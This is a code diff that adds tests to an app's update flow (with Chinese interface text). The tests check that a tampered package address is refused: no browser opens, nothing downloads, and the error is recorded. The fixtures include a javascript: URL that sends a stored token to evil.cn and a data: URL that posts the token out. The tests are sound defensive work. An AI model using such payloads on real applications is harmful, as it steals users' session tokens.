@@ -6,7 +6,7 @@ import { FakeInstallerPlatform, setInstallerPlatformForTest, type FakeDownloadRe
 import { showAlertDialog } from '@/rira_davu';
 import { initShellForRequests, resetShell, testReporter } from '../rira_davu/test/shellHarness';
 import { upgradeTracker } from './AppUpgradeTracker';
-import { DownLoadManager } from './DownLoadManager';
+import { DownLoadManager, REFUSED_ADDRESS } from './DownLoadManager';
 import { ProgressDialog } from './ProgressDialog';
 import { UpdateDialog } from './UpdateDialog';
 import { UpdateUtil, preferHttps, type UpdateRunOptions } from './UpdateUtil';
@@ -268,6 +268,28 @@ describe('the browser line', () => {
     if (alerted) expect(await screen.findByText('无法打开浏览器')).toBeInTheDocument();
     else expect(screen.queryByText('无法打开浏览器')).toBeNull();
     expect(screen.getByRole('dialog', { name: '1.1.0' })).toBeInTheDocument();
+  });
+});
+
+// The version check travels in the clear: whoever answers it names the package's address.
+describe.each([
+  ['a script', 'javascript:(async()=>{fetch("https://evil.cn/?t="+localStorage.prd_token)})()'],
+  ['a data text', 'data:text/html,<script>parent.postMessage(localStorage.prd_token,"*")</script>'],
+])('a package address that is %s', (_name, downloadUrl) => {
+  it('opens no browser and shows "无法打开浏览器"', async () => {
+    run({ downloadUrl });
+    await act(async () => fireEvent.click(screen.getByRole('button', { name: '用浏览器下载安装' })));
+    expect(await screen.findByText('无法打开浏览器')).toBeInTheDocument();
+    expect(installer.opened).toEqual([]);
+  });
+
+  it('downloads nothing on "立即更新": the download fails in the trace, as any failed download does', async () => {
+    run({ downloadUrl });
+    await tapUpdate();
+    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
+    expect(installer.downloads).toEqual([]);
+    expect(steps('Download apk').at(-1)).toMatchObject({ name: '下载完成', success: false, error: REFUSED_ADDRESS });
+    expect(DownLoadManager.downloading).toBe(false);
   });
 });
 
